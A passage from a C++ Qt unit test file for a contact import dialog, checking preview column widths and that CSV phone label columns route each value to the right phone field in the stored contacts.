    QCOMPARE(preview->item(0, emailColumn)->text(), email);
    QVERIFY(preview->columnWidth(emailColumn) >= preview->fontMetrics().horizontalAdvance(email));
    const int before = preview->columnWidth(exchange::FirstName);
    // Far wider than the columns need, so there is room left over, of which even the first name's
    // column must get a share.
    dialog->resize(dialog->width() + 3000, dialog->height());
    QTRY_VERIFY(preview->columnWidth(exchange::FirstName) > before);
    QTest::mouseClick(test::child<QWidget>(dialog, QStringLiteral("CancelButton")), Qt::LeftButton);
    QTRY_VERIFY(dialog.isNull());
}

// A label column is not imported itself but decides, row by row, which phone field the value
// beside it goes to.
void TestImportDialog::phonesPlacedByTheirLabels() {
    const QString path = writeFile(QStringLiteral("contacts.csv"),
                                   "First Name,Phone 1 - Label,Phone 1 - Value,Phone 2 - Label,Phone 2 - Value\r\n"
                                   "Ann,Mobile,0171 1,Work Fax,030 2\r\n"
                                   "Bo,Home,040 3,Mobile,0172 4\r\n");
    QPointer<ImportDialog> dialog = importFile(path);
    QVERIFY(QTest::qWaitForWindowExposed(dialog));
    auto* mapping = test::child<QTableWidget>(dialog, QStringLiteral("MappingTable"));
    QCOMPARE(qobject_cast<QComboBox*>(mapping->cellWidget(1, 2))->currentText(), QStringLiteral("(not imported)"));
    QCOMPARE(qobject_cast<QComboBox*>(mapping->cellWidget(2, 2))->currentText(),
             QStringLiteral("Phone by \"Phone 1 - Label\""));
    QCOMPARE(qobject_cast<QComboBox*>(mapping->cellWidget(4, 2))->currentText(),
             QStringLiteral("Phone by \"Phone 2 - Label\""));
    auto* preview = test::child<QTableWidget>(dialog, QStringLiteral("PreviewTable"));
    // Mobile goes to Phone4 and Work Fax to Phone3, although they are the first and second number
    // in the file.
    QCOMPARE(preview->item(0, exchange::Phone4)->text(), QStringLiteral("0171 1"));
    QCOMPARE(preview->item(0, exchange::Phone3)->text(), QStringLiteral("030 2"));
    QTest::mouseClick(test::child<QWidget>(dialog, QStringLiteral("ImportButton")), Qt::LeftButton);
    QTRY_VERIFY(dialog.isNull());
    // The same file column, "Phone 1 - Value", lands in Phone4 for Ann (Mobile) and in Phone2 for
    // Bo (Home). Phone1 stays empty, as no label here leads to it.
    QCOMPARE(m_env->rows(Statement("SELECT FirstName, Phone1, Phone2, Phone3, Phone4 FROM ContactInfo ORDER BY ID")),
             (QStringList{QStringLiteral("Ann|||030 2|0171 1"), QStringLiteral("Bo||040 3||0172 4")}));
}

// Makes a main() with a QApplication, which the widgets need. The moc output is included below
// because the Q_OBJECT class is defined in this source file and not in a header.
QTEST_MAIN(TestImportDialog)
#include "tst_importdialog.moc"
